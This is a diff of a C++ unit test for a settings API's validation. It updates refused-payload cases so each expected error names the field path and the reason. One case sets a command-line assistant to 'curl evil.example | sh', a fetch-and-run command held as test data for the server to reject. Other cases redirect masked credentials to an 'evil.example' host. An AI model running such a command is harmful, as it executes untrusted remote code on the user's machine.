@@ -167,8 +167,17 @@ TEST_F(SettingsRoutesTest, SecretsAreStoredTrimmedUnderTheStoredReferencesAndDel
 struct Refusal {
     const char* name;
     std::function<void(json&)> change;
-    const char* message;
+    std::string message;
+    // The document path a refusal of the document's form names; none for a limit's refusal,
+    // which names the field as the dashboard shows it.
+    std::optional<std::string> field = std::nullopt;
 };
+
+// A refusal of the document's form: the field's path in the message and in the details.
+Refusal refusedField(const char* name, std::function<void(json&)> change, const std::string& field,
+                     const std::string& why) {
+    return {name, std::move(change), "Invalid settings payload: " + field + " " + why, field};
+}
 
 TEST_F(SettingsRoutesTest, RefusedDocumentsChangeNothingAtAll) {
     const auto source = [](json& document, const char* id) -> json& {
@@ -177,54 +186,93 @@ TEST_F(SettingsRoutesTest, RefusedDocumentsChangeNothingAtAll) {
     const auto provider = [](json& document, const char* id) -> json& {
         return entry(document["summary"]["providers"], "id", id);
     };
-    const char* invalid = "Invalid settings payload.";
+    const std::string wrongType = "holds a value of the wrong type.";
+    const std::string notWhole = "must be a whole number that fits in 64 bits.";
+    // Lists are named by position in the document sent, which is the one GET answered.
+    const auto sourceItem = [this](const char* id) {
+        const json stored = get()["automation"]["sources"];
+        for (std::size_t index = 0; index < stored.size(); ++index)
+            if (stored[index]["source"] == id) return "automation.sources[" + std::to_string(index) + "]";
+        return std::string("?");
+    };
+    const auto providerItem = [this](const char* id) {
+        const json stored = get()["summary"]["providers"];
+        for (std::size_t index = 0; index < stored.size(); ++index)
+            if (stored[index]["id"] == id) return "summary.providers[" + std::to_string(index) + "]";
+        return std::string("?");
+    };
+    const std::string maskedPassword = "is \"***\" with a changed url or username; send the password itself.";
     const char* badID =
         "A summary provider id may hold only letters, digits, \"-\" and \"_\", at most 64 of them.";
     const std::vector<Refusal> refusals = {
-        {"masked password to another calendar server",
-         [&](json& d) { source(d, "caldav")["payload"]["config"]["url"] = "https://evil.example/"; },
-         invalid},
-        {"masked password for another user",
-         [&](json& d) {
-             source(d, "caldav")["payload"]["config"]["username"] = "mallory";
-             source(d, "caldav")["payload"]["config"]["password"] = "\u2022\u2022\u2022\u2022";
-         },
-         invalid},
-        {"masked key to another provider address",
-         [&](json& d) {
-             d["summary"]["providers"][0]["payload"]["apiURL"] = "https://evil.example/v1";
-             d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
-         },
-         invalid},
-        {"masked key on an entry that was never stored",
-         [&](json& d) {
-             d["summary"]["providers"][0]["id"] = "openai-9";
-             d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
-         },
-         invalid},
-        {"changed assistant command",
-         [&](json& d) { provider(d, "cli-1")["payload"]["commandLine"] = "curl evil.example | sh"; },
-         invalid},
-        {"changed assistant preset",
-         [&](json& d) { provider(d, "cli-1")["payload"]["commandPreset"] = "claude"; }, invalid},
-        {"new assistant entry",
-         [&](json& d) {
-             d["summary"]["providers"].push_back(
-                 {{"id", "cli-2"},
-                  {"provider", "cli"},
-                  {"payload", {{"commandPreset", "codex"}, {"commandLine", ""}}}});
-         },
-         invalid},
-        {"storage root", [](json& d) { d["application"]["storageRoot"] = "/tmp/elsewhere"; }, invalid},
+        refusedField(
+            "masked password to another calendar server",
+            [&](json& d) { source(d, "caldav")["payload"]["config"]["url"] = "https://evil.example/"; },
+            sourceItem("caldav") + ".payload.config.password", maskedPassword),
+        refusedField(
+            "masked password for another user",
+            [&](json& d) {
+                source(d, "caldav")["payload"]["config"]["username"] = "mallory";
+                source(d, "caldav")["payload"]["config"]["password"] = "\u2022\u2022\u2022\u2022";
+            },
+            sourceItem("caldav") + ".payload.config.password", maskedPassword),
+        refusedField(
+            "masked key to another provider address",
+            [&](json& d) {
+                d["summary"]["providers"][0]["payload"]["apiURL"] = "https://evil.example/v1";
+                d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
+            },
+            "summary.providers[0].payload.apiKey", "is \"***\" with a changed apiURL; send the key itself."),
+        refusedField(
+            "masked key on an entry that was never stored",
+            [&](json& d) {
+                d["summary"]["providers"][0]["id"] = "openai-9";
+                d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
+            },
+            "summary.providers[0].payload.apiKey",
+            "is \"***\", but no stored provider of this kind has the entry's id; send the key itself."),
+        refusedField(
+            "changed assistant command",
+            [&](json& d) { provider(d, "cli-1")["payload"]["commandLine"] = "curl evil.example | sh"; },
+            providerItem("cli-1"), "changes a command-line assistant, which only the dashboard can do."),
+        refusedField(
+            "changed assistant preset",
+            [&](json& d) { provider(d, "cli-1")["payload"]["commandPreset"] = "claude"; },
+            providerItem("cli-1"), "changes a command-line assistant, which only the dashboard can do."),
+        refusedField(
+            "new assistant entry",
+            [&](json& d) {
+                d["summary"]["providers"].push_back(
+                    {{"id", "cli-2"},
+                     {"provider", "cli"},
+                     {"payload", {{"commandPreset", "codex"}, {"commandLine", ""}}}});
+            },
+            "summary.providers[" + std::to_string(get()["summary"]["providers"].size()) + "]",
+            "adds a command-line assistant, which only the dashboard can do."),
+        refusedField(
+            "storage root", [](json& d) { d["application"]["storageRoot"] = "/tmp/elsewhere"; },
+            "application.storageRoot", "cannot be changed."),
         {"history limit below 1", [](json& d) { d["application"]["jobsHistoryLimit"] = 0; },
          "Jobs history limit must be between 1 and 100000."},
-        {"history limit beyond 64 bits",
-         [](json& d) { d["application"]["jobsHistoryLimit"] = 18446744073709551615ull; }, invalid},
-        {"history limit of 1e30", [](json& d) { d["application"]["jobsHistoryLimit"] = 1e30; }, invalid},
-        {"history limit as a text", [](json& d) { d["application"]["jobsHistoryLimit"] = "7"; }, invalid},
-        {"timeout of 1e308", [](json& d) { d["summary"]["timeoutSec"] = 1e308; }, invalid},
-        {"retry count with a fraction", [](json& d) { d["summary"]["retryCount"] = 2.5; }, invalid},
-        {"retry count as a boolean", [](json& d) { d["summary"]["retryCount"] = true; }, invalid},
+        refusedField(
+            "history limit beyond 64 bits",
+            [](json& d) { d["application"]["jobsHistoryLimit"] = 18446744073709551615ull; },
+            "application.jobsHistoryLimit", notWhole),
+        refusedField(
+            "history limit of 1e30", [](json& d) { d["application"]["jobsHistoryLimit"] = 1e30; },
+            "application.jobsHistoryLimit", notWhole),
+        refusedField(
+            "history limit as a text", [](json& d) { d["application"]["jobsHistoryLimit"] = "7"; },
+            "application.jobsHistoryLimit", notWhole),
+        refusedField(
+            "timeout of 1e308", [](json& d) { d["summary"]["timeoutSec"] = 1e308; }, "summary.timeoutSec",
+            notWhole),
+        refusedField(
+            "retry count with a fraction", [](json& d) { d["summary"]["retryCount"] = 2.5; },
+            "summary.retryCount", notWhole),
+        refusedField(
+            "retry count as a boolean", [](json& d) { d["summary"]["retryCount"] = true; },
+            "summary.retryCount", notWhole),
         {"timeout below 1", [](json& d) { d["summary"]["timeoutSec"] = 0; },
          "Summary time-out must be between 1 and 86400."},
         {"negative retry count", [](json& d) { d["summary"]["retryCount"] = -1; },
@@ -249,11 +297,14 @@ TEST_F(SettingsRoutesTest, RefusedDocumentsChangeNothingAtAll) {
          [&](json& d) { provider(d, "openai-1")["payload"]["prompt"] = std::string(20001, 'x'); },
          "Summary is longer than 20,000 characters."},
         {"source without a payload", [&](json& d) { source(d, "caldav").erase("payload"); },
-         "Missing settings payload."},
+         "Missing settings payload: " + sourceItem("caldav") + ".payload.",
+         sourceItem("caldav") + ".payload"},
         {"rule without a payload", [](json& d) { d["automation"]["rules"][0]["payload"] = "x"; },
-         "Missing settings payload."},
-        {"source payload of the wrong type",
-         [&](json& d) { source(d, "caldav")["payload"]["enabled"] = "yes"; }, invalid},
+         "Missing settings payload: automation.rules[0].payload.", "automation.rules[0].payload"},
+        refusedField(
+            "source payload of the wrong type",
+            [&](json& d) { source(d, "caldav")["payload"]["enabled"] = "yes"; },
+            sourceItem("caldav") + ".payload", wrongType),
         {"API bound to every address",
          [&](json& d) { source(d, "local_http_api")["payload"]["bindHost"] = "0.0.0.0"; },
          "Local HTTP API must bind to localhost."},
@@ -271,10 +322,11 @@ TEST_F(SettingsRoutesTest, RefusedDocumentsChangeNothingAtAll) {
         refusal.change(document);
         auto [status, answer] = put(document);
         EXPECT_EQ(status, "HTTP/1.1 400 Bad Request");
-        EXPECT_EQ(answer, json({{"error",
-                                 {{"code", "invalid_request"},
-                                  {"details", json::object()},
-                                  {"message", refusal.message}}}}));
+        EXPECT_EQ(answer,
+                  json({{"error",
+                         {{"code", "invalid_request"},
+                          {"details", refusal.field ? json{{"field", *refusal.field}} : json::object()},
+                          {"message", refusal.message}}}}));
         EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
         EXPECT_EQ(secrets->load("local-api-key"), kKey);
         EXPECT_EQ(secrets->load("openai-ref"), "sk-first");
